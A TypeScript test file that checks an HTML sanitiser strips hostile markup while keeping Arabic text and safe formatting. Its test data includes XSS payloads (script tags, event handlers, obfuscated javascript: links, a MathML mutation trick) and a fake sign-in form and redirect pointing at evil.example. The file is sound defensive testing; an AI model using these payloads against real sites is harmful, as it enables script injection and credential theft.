/*
 * Checks sanitisePublishedHtml from both sides: hostile markup must go while the text stays, and
 * ordinary formatting must come through whole. Each sample is sanitised, parsed back into a DOM
 * tree by shown() and then inspected as elements and attributes, not as a string.
 */
import { describe, expect, it } from 'vitest';
import { sanitisePublishedHtml } from './HtmlTextSheet';

/** What must never survive in a published text: active content and anything posing as the app. */
const FORBIDDEN = 'script, form, input, button, textarea, select, iframe, frame, object, embed, style, link, meta, base, [style]';

/**
 * Parsing the result a second time matters: some markup changes its structure when parsed again,
 * and the checks have to see what a browser would build. The container is never attached to the
 * page.
 */
function shown(html: string): HTMLElement {
  const container = document.createElement('div');
  container.innerHTML = sanitisePublishedHtml(html);
  return container;
}

describe('sanitisePublishedHtml', () => {
  // Each sample carries the same Arabic word, so a sanitiser that simply returned nothing would
  // fail too.
  it.each([
    ['a script', '<p>نص</p><script>alert(1)</script>'],
    ['an event handler', '<p>نص</p><img src="x" onerror="alert(1)"><details open ontoggle="alert(1)">x</details>'],
    ['javascript: links in any spelling', '<p>نص</p><a href="javascript:alert(1)">أ</a><a href=" JaVaScRiPt:alert(1)">ب</a><a href="java&#x0A;script:alert(1)">ج</a>'],
    ['a sign-in form posing as the app', '<p>نص</p><form action="https://evil.example/steal"><input name="password" placeholder="كلمة المرور"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">دخول</button></form>'],
    ['frames and plug-ins', '<p>نص</p><iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">'],
    ['a style attribute covering the sheet', '<p style="position:fixed;inset:0;background:#fff">نص</p>'],
    ['a style sheet', '<style>body{display:none}</style><p>نص</p><link rel="stylesheet" href="https://evil.example/a.css">'],
    ['a redirect and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>نص</p>'],
    ['a script inside SVG', '<p>نص</p><svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['the mutation trick through MathML', '<p>نص</p><math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ])('removes %s and keeps the text', (_case, html) => {
    const container = shown(html);

    // The selector ends in [style], so this also catches a leftover style attribute on an
    // otherwise allowed element.
    expect(container.querySelector(FORBIDDEN)).toBeNull();
    const attributes = [...container.querySelectorAll('*')].flatMap((element) => [...element.attributes]);
    expect(attributes.filter((attribute) => /^on/i.test(attribute.name))).toEqual([]);
    // Whitespace is removed before matching because browsers ignore line breaks inside a scheme:
    // "java", a newline and "script:" still make a working link. The i flag covers mixed case.
    expect(attributes.filter((attribute) => /javascript:/i.test(attribute.value.replace(/\s/g, '')))).toEqual([]);
    expect(container.textContent).toContain('نص');
  });

  // Guards against rules that are too strict; the link and picture addresses must come out
  // unchanged.
  it('keeps headings, lists, links and external pictures', () => {
    const container = shown('<h3>من نحن</h3><ul><li>بند</li></ul><a href="https://zorvan.test/about">المزيد</a><img src="https://images.example/car.jpg" alt="سيارة">');

    expect(container.querySelector('h3')).toHaveTextContent('من نحن');
    expect(container.querySelector('li')).toHaveTextContent('بند');
    expect(container.querySelector('a')).toHaveAttribute('href', 'https://zorvan.test/about');
    expect(container.querySelector('img')).toHaveAttribute('src', 'https://images.example/car.jpg');
  });
});
